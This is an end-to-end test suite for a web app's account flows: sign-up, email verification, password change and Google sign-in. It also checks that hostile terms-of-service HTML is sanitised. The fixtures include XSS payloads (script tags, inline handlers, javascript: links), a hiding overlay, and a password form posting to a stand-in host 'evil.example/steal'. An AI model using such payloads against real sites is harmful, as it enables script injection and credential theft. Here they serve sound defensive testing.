import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import type { OutboxMail } from '../service/outbox'
import { checkPageErrorsAfterEach, signInThroughUi, startHarness, type Harness } from './harness'
import { checkSecretsAfterEach } from './secrets'

const PASSWORD = 'first-pass-1'

describe('accounts', () => {
  let h: Harness

  beforeAll(async () => {
    h = await startHarness()
  })

  afterAll(async () => {
    await h?.teardown()
  })

  // These two calls run while the suite is being collected, before `beforeAll` has set `h`. They
  // are given a function so that the harness is looked up later, when a check runs.
  checkPageErrorsAfterEach(() => h)
  checkSecretsAfterEach(() => h)

  // Without an argument the page gets a context of its own, with no cookies or storage from other
  // tests. Passing a context opens a second tab in the same session.
  async function newPage(context?: BrowserContext): Promise<Page> {
    const page = await (context ?? (await h.newContext())).newPage()
    return page
  }

  // Reads the outbox once and does not wait, so it must be called after the mail has been sent.
  // The test does so once the confirmation screen shows. Both the address and the link's mode have
  // to match, and the first such mail is taken.
  async function verificationLink(email: string): Promise<string> {
    const mails = (await (await fetch(`${h.standIn.url}/outbox.json`)).json()) as OutboxMail[]
    const mail = mails.find((candidate) => candidate.to === email && candidate.link?.includes('mode=verifyEmail'))
    if (!mail?.link) throw new Error(`no verification mail for ${email}`)
    return mail.link
  }

  const heading = (page: Page, text: string) => page.getByRole('heading', { name: text, exact: true })
  const button = (page: Page, name: string) => page.getByRole('button', { name, exact: true })

  it('a new user registers, accepts the terms, confirms the address, sets up the account and gets to the device list', async () => {
    // The time in the address keeps it from clashing with an account registered by an earlier run.
    const email = `new.user.${Date.now()}@example.com`
    const page = await newPage()
    await page.goto('/login')
    await page.getByRole('link', { name: 'Sign up' }).click()
    await heading(page, 'Sign Up').waitFor()

    await page.getByPlaceholder('Enter your email address').fill(email)
    // `exact` is needed because "Enter your password again" contains this text, and Playwright
    // refuses to fill when a locator matches two fields.
    await page.getByPlaceholder('Enter your password', { exact: true }).fill(PASSWORD)
    await page.getByPlaceholder('Enter your password again').fill(PASSWORD)
    await button(page, 'Create Your Account').click()

    await page.waitForURL('**/terms')
    await heading(page, 'Kelvora Terms of Service').waitFor()
    // The button floats near the foot of the screen over the text, not at the end of the document.
    const floating = await button(page, 'Accept Terms of Service').boundingBox()
    // Together the two limits put the button's lower edge above 764 and at most at 844.
    expect(floating!.y + floating!.height).toBeLessThanOrEqual(844)
    expect(floating!.y + floating!.height).toBeGreaterThan(844 - 80)
    await button(page, 'Accept Terms of Service').click()

    await page.waitForURL('**/verify')
    await heading(page, 'Confirm Your Email Address').waitFor()
    expect(await button(page, 'Waiting For Confirmation').isDisabled()).toBe(true)

    // The link is opened in a second tab, so the first stays on the waiting screen and has to
    // notice the confirmation by itself.
    const mailPage = await newPage(page.context())
    await mailPage.goto(await verificationLink(email))
    await mailPage.getByText('Your email has been verified').waitFor()
    await mailPage.close()

    // The poll finds the confirmation within a second or two.
    await button(page, 'Continue').click()
    await page.waitForURL('**/accountsetup')
    await heading(page, 'Finish Setting up your Account').waitFor()
    const continueButton = button(page, 'Continue')
    // `pressSequentially` types key by key, as a user would, so the capitalising is tested while
    // the text grows. `fill` would set the whole name in one step.
    await page.getByPlaceholder('Enter your first name').pressSequentially('jamie lee')
    expect(await page.getByPlaceholder('Enter your first name').inputValue()).toBe('Jamie Lee')
    // A first name alone must not be enough: the button is still disabled until the last name is
    // typed.
    expect(await continueButton.isDisabled()).toBe(true)
    await page.getByPlaceholder('Enter your last name').pressSequentially("o'hara")
    await continueButton.click()

    await page.waitForURL('**/landing')
    await page.getByText('No paired devices found').waitFor()

    await page.goto('/logout')
    await page.waitForURL('**/login')
    await heading(page, 'Login').waitFor()

    await page.goto('/changepassword')
    // `searchParams` decodes the value, so the comparison holds whether or not the slash is
    // escaped in the address.
    await page.waitForURL((url) => url.pathname === '/login' && url.searchParams.get('redirect') === '/changepassword')
    // The old password is still valid here, since the change comes afterwards. Signing in must
    // lead back to the screen that was asked for, not to the device list.
    await signInThroughUi(page, email, PASSWORD)
    expect(new URL(page.url()).pathname).toBe('/changepassword')
    await heading(page, 'Reset Your Password').waitFor()

    await page.getByPlaceholder('Enter your new password', { exact: true }).fill('second-pass-2')
    await page.getByPlaceholder('Enter your new password again').fill('second-pass-2')
    await button(page, 'Change Your Password').click()
    await page.getByRole('alert').getByText('Password changed.').waitFor()
  })

  it('a wrong password shows the message and stays on the sign-in screen', async () => {
    // The browser reports the identity provider's refusal itself.
    h.pageErrors.allow(/Failed to load resource: the server responded with a status of 400/)
    const page = await newPage()
    await page.goto('/login')
    await page.getByPlaceholder('Enter email address').fill(h.standIn.demo.householder.email)
    await page.getByPlaceholder('Enter password').fill('not-the-password')
    await button(page, 'Sign in').click()
    await page.getByRole('alert').getByText('Incorrect email address or password.').waitFor()
    expect(new URL(page.url()).pathname).toBe('/login')
  })

  it('signs in with Google through the stand-in account picker and lands on the redirect target', async () => {
    const page = await newPage()
    await page.goto('/login?redirect=%2Fchangepassword')
    await button(page, 'Continue with Google').click()
    await page.getByRole('link', { name: /Sam Patel/ }).click()
    await page.waitForURL((url) => url.pathname === '/changepassword')
    // A token left in the address would stay in the browser history and go along with any copied
    // link.
    expect(page.url()).not.toContain('google_id_token')
    await heading(page, 'Reset Your Password').waitFor()
  })

  it('shows hostile terms without their script, event handlers or javascript: links', async () => {
    const context = await h.newContext()
    await h.startSignedIn(context)
    const page = await newPage(context)
    // The route is set before the first `goto`, so the app never sees the service's real terms.
    // The answer says they are not accepted, and the app then moves from `/` to `/terms`.
    await page.route('**/v2/self/tos', (route) =>
      route.fulfill({
        json: {
          tosId: 3,
          accepted: false,
          tosContent: `<h1>Hostile terms</h1>
<script>window.tosScriptRan = true</script>
<p id="para" onclick="window.tosScriptRan = true">Tap here</p>
<img src="x" onerror="window.tosScriptRan = true">
<a id="js-link" href="javascript:window.tosScriptRan = true">a link</a>
<a id="web-link" href="https://kelvora.example/privacy">privacy</a>`,
        },
      }),
    )
    // The sanitiser's parse of the handlers trips the policy, which refuses them too.
    h.pageErrors.allow(/Content Security Policy/)
    await page.goto('/')
    await page.waitForURL('**/terms')
    await heading(page, 'Hostile terms').waitFor()
    // Both elements are clicked before anything is checked, so a handler or script link that
    // survived has had its chance to set `tosScriptRan`, which is read below.
    await page.locator('#para').click()
    await page.locator('#js-link').click()
    const content = page.locator('.terms-content')
    expect(await content.locator('script').count()).toBe(0)
    expect(await content.locator('[onclick], [onerror]').count()).toBe(0)
    // The link loses its `href` but stays as an element. The `https:` link beside it keeps its
    // own, which shows that links are not all stripped.
    expect(await page.locator('#js-link').getAttribute('href')).toBeNull()
    expect(await page.locator('#web-link').getAttribute('href')).toBe('https://kelvora.example/privacy')
    expect(await page.evaluate(() => (window as { tosScriptRan?: boolean }).tosScriptRan)).toBeUndefined()
    // Only inline handlers may have been reported. `every` also holds for an empty list, so a
    // browser that reports nothing passes too.
    expect(h.takePolicyViolations().every((v) => v.directive === 'script-src-attr')).toBe(true)
  })

  describe('hostile terms that would change the page', () => {
    // A context per document: a cached copy of the last one would be shown first.
    async function termsShowing(tosContent: string): Promise<Page> {
      const context = await h.newContext()
      await h.startSignedIn(context)
      const page = await newPage(context)
      // The sanitiser parses the hostile markup in the page, which the policy refuses to apply as well.
      h.pageErrors.allow(/Content Security Policy/)
      // The added heading gives every document the same text to wait for, whatever is left of the
      // hostile part after it.
      await page.route('**/v2/self/tos', (route) => route.fulfill({ json: { tosId: 4, accepted: false, tosContent: `<h1>Terms</h1>${tosContent}` } }))
      await page.goto('/')
      await page.waitForURL('**/terms')
      await heading(page, 'Terms').waitFor()
      return page
    }

    /** "Accept" is on show and nothing lies over it. */
    async function acceptReachable(page: Page): Promise<boolean> {
      const accept = button(page, 'Accept Terms of Service')
      const box = await accept.boundingBox()
      // Playwright gives no box for an element that is not visible, which is what a surviving
      // `display: none` would cause.
      if (!box) return false
      // Asks the browser which element is topmost at the button's centre: a box at x 20 with width
      // 350 is tested at x 195. The button itself or something inside it counts as reachable,
      // while an overlay gives another element and so `false`. The point goes in as one array
      // because `evaluate` passes a single argument.
      return accept.evaluate((element, [x, y]) => element.contains(document.elementFromPoint(x, y)), [box.x + box.width / 2, box.y + box.height / 2])
    }

    // Each case pairs the markup with a selector for what must be gone. For links the selector is
    // `[href]`, so the element and its text may stay as long as the address is removed.
    it.each([
      ['a style sheet that hides "Accept"', '<style>.terms-accept { display: none !important }</style><p>Read on.</p>', 'style'],
      [
        'a style attribute laying a fixed overlay over the app',
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Nothing to see</div>',
        '[style]',
      ],
      [
        'a form with a password field that posts elsewhere',
        '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>',
        'form, input, button',
      ],
      ['outside images', '<img src="https://evil.example/pixel.png"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">', 'img'],
      ['frames and objects', '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>', 'iframe, object'],
      ['plain and relative links', '<a id="plain" href="http://evil.example/">plain</a><a id="relative" href="/logout">relative</a>', '[href]'],
    ])('leaves out %s', async (_case, tosContent, selector) => {
      const page = await termsShowing(tosContent)
      expect(await page.locator('.terms-content').locator(selector).count()).toBe(0)
      expect(await acceptReachable(page)).toBe(true)
      // Reports of inline code are left out, as the sanitiser's parse causes them. Anything else,
      // such as a blocked outside address, would mean that the page had tried to load it.
      expect(h.takePolicyViolations().filter((v) => v.blocked !== 'inline')).toEqual([])
      // `termsShowing` opens a new context for each case, so the whole context is closed, not just
      // the page.
      await page.context().close()
    })

    it('opens an https: link outside the app’s page', async () => {
      const page = await termsShowing('<p>See the <a id="privacy" href="https://kelvora.example/privacy">privacy notice</a>.</p>')
      const link = page.locator('#privacy')
      expect(await link.getAttribute('rel')).toBe('noopener noreferrer')
      expect(await link.getAttribute('target')).toBe('_blank')
      const context = page.context()
      // Both waits start before the click, because an event fired during the click would otherwise
      // be missed. Only the request matters, so the test does not depend on the address answering.
      const requested = context.waitForEvent('request', (request) => request.url() === 'https://kelvora.example/privacy')
      const [outside] = await Promise.all([context.waitForEvent('page'), link.click()])
      await requested
      // `noopener` has to hold in the opened page as well: with an opener, that page could send
      // the app's tab elsewhere.
      expect(await outside.evaluate(() => window.opener)).toBeNull()
      expect(new URL(page.url()).pathname).toBe('/terms')
      await context.close()
    })
  })
})
